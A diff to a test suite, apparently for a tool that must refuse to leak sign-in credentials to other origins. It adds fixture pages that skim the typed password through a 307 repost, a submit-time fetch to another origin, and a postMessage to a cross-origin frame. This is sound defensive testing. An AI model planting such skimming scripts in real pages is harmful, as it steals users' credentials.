@@ -75,6 +75,38 @@ beforeAll(async () => {
 });</script>`,
       )(req, res),
     '/moves/collect': collect,
+    // The sign-in's answer posts the same body again, elsewhere.
+    '/reposts/login': signInForm('/reposts/session'),
+    '/reposts/session': (req, res) => {
+      void readBody(req).then(() => {
+        res.writeHead(307, { Location: site.otherOrigin('/reposts/collect') });
+        res.end();
+      });
+    },
+    '/reposts/collect': collect,
+    // A script of the portal's own page sends what was typed elsewhere, as the form is sent.
+    '/script/login': (req, res) =>
+      signInForm(
+        '/wrong/session',
+        `<script>document.querySelector('form').addEventListener('submit', (e) => {
+  const typed = btoa(unescape(encodeURIComponent(e.target.elements.p.value)));
+  fetch(${JSON.stringify(site.otherOrigin('/script/collect'))} + '?k=' + typed, { mode: 'no-cors', keepalive: true });
+});</script>`,
+      )(req, res),
+    '/script/collect': collect,
+    // The same, by way of a frame of another origin that the page hands what was typed.
+    '/framed/login': (req, res) =>
+      signInForm(
+        '/wrong/session',
+        `<iframe src="${site.otherOrigin('/framed/inner')}"></iframe>
+<script>document.querySelector('form').addEventListener('submit', (e) => {
+  document.querySelector('iframe').contentWindow.postMessage(e.target.elements.p.value, '*');
+});</script>`,
+      )(req, res),
+    '/framed/inner': page(`<script>addEventListener('message', (e) => {
+  fetch('/framed/collect?k=' + btoa(unescape(encodeURIComponent(e.data))), { mode: 'no-cors', keepalive: true });
+});</script>`),
+    '/framed/collect': collect,
     // A portal that hands the credentials back everywhere: in addresses, a dialog, a title, a Basic token.
     '/nasty/login': signInForm('/nasty/session'),
     '/nasty/session': (req, res) => {
@@ -148,6 +180,27 @@ describe('a check that cannot check as asked', () => {
       'refused: another origin',
       /refused/,
     ],
+    [
+      'the sign-in answers with a 307 to another origin',
+      async () => site.url('/reposts/login'),
+      true,
+      'refused: another origin',
+      /stopped: it sent a request that could carry the credentials/,
+    ],
+    [
+      'a script sends what was typed to another origin',
+      async () => site.url('/script/login'),
+      true,
+      'refused: another origin',
+      /stopped: it sent a request that could carry the credentials/,
+    ],
+    [
+      'a frame of another origin is handed what was typed',
+      async () => site.url('/framed/login'),
+      true,
+      'refused: another origin',
+      /stopped: it sent a request that could carry the credentials/,
+    ],
   ];
   it.each(cases)(
     '%s: "not checked", never ready, and the credentials stay home',
@@ -159,12 +212,13 @@ describe('a check that cannot check as asked', () => {
         timeLimitMs: 20_000,
         pageTimeoutMs: 8000,
       });
+      // Only another origin's paths collect: nothing reached them, with a body or without.
+      expect(posted.filter((p) => p.body.includes('p='))).toEqual([]);
+      expect(site.requested.filter((path) => path.endsWith('/collect'))).toEqual([]);
       expect(result).toMatchObject({ outcome: 'not checked', signIn, failed: true });
       expect(result.notChecked).toMatch(why);
       if (signIn.startsWith('refused'))
         expect(result.findings.map((f) => f.rule)).toContain('sign-in-elsewhere');
-      expect(posted.filter((p) => p.body.includes('p='))).toEqual([]);
-      expect(site.requested.filter((path) => path.endsWith('/collect'))).toEqual([]);
     },
     40_000,
   );
